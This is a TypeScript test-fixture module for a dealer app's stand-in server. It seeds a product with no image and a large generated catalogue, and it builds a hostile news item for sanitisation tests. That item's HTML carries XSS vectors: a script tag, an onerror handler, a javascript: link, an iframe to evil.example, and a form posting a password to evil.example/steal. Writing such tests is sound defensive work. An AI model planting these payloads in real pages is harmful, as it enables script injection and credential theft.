import type { DealerData, Json } from './seed.ts';

// The catalogue and news cases the products tab and the news screens are tried with, beside the
// ordinary seed: a product with neither promotion nor picture, and news whose HTML attacks the page.

const FIRST_ORG = '1000';

export function addCatalogueCases(productsBySaleOrg: Map<string, Json[]>): void {
  productsBySaleOrg.get(FIRST_ORG)?.push({
    product_id: 1099,
    product_name: 'Nước tăng lực Korvi Max chai 250ml - Thùng 24 chai',
    product_name_display: 'Korvi Max Thùng 24',
    img_link: null,
    description: 'Sản phẩm mới, chưa có hình ảnh.',
    promotion_id: null,
    product_promotion_id: null,
    product_promotion_name: null,
    buy_number: null,
    gift_number: null,
    price: 168_000,
    quantity: 300,
    weight: 7.2,
    note: 'Hàng mới',
    unit: 'Thùng',
    product_number: null,
    promotion_number: null,
  });
}

/** A news item whose content tries every way to run code or leave the app's page. */
export function hostileNews(id: number, releaseDate: string, imageUrl: string): Json {
  return {
    title: 'Cảnh báo lừa đảo qua tin nhắn giả danh nhà máy',
    imageUrl,
    videoUrl: null,
    category: 'Thông báo',
    content:
      '<h3>Cảnh báo lừa đảo</h3>' +
      '<p>Quý đại lý <b>không</b> cung cấp mật khẩu cho bất kỳ ai.</p>' +
      '<script>window.__newsScriptRan = true;</script>' +
      '<img src="standin-missing.png" onerror="window.__newsScriptRan = true">' +
      '<p><a href="javascript:window.__newsScriptRan = true">Nhấn để nhận quà</a></p>' +
      '<iframe src="https://evil.example/phish"></iframe>' +
      '<form action="https://evil.example/steal"><input name="password" placeholder="Mật khẩu"><button>Gửi</button></form>' +
      '<p>Xem hướng dẫn tại <a href="https://zelto.example.vn/canh-bao">trang cảnh báo</a>.</p>',
    releaseDate,
    isLiked: false,
    isHot: false,
    isPromotion: false,
    istvc: false,
    id,
    score: 40,
    numberOfLikes: 3,
    numberOfComments: 0,
  };
}

/**
 * POST /__standin/catalogue {"size": 2000}: the first sale organisation sells `size` products,
 * built from its seeded ones (same pictures, promotions and gifts), until the next reset.
 */
export function serveLargeCatalogue(data: DealerData, rawBody: string): string | undefined {
  let size: unknown;
  try {
    size = (JSON.parse(rawBody) as { size?: unknown }).size;
  } catch {
    return 'the body must be a JSON object such as {"size": 2000}';
  }
  if (!(Number.isInteger(size) && (size as number) > 0 && (size as number) <= 100_000))
    return '"size" must be a whole number from 1 to 100000';
  const seeded = data.productsBySaleOrg.get(FIRST_ORG) ?? [];
  const products: Json[] = [];
  for (let index = 0; index < (size as number); index += 1) {
    const template = seeded[index % seeded.length];
    const round = Math.floor(index / seeded.length);
    products.push({
      ...template,
      // The first round keeps the seeded ids, so the gifts still point at products in the list.
      product_id: (template.product_id as number) + round * 10_000,
      product_name_display:
        round === 0
          ? template.product_name_display
          : `${template.product_name_display as string} #${round + 1}`,
    });
  }
  data.productsBySaleOrg.set(FIRST_ORG, products);
  return undefined;
}
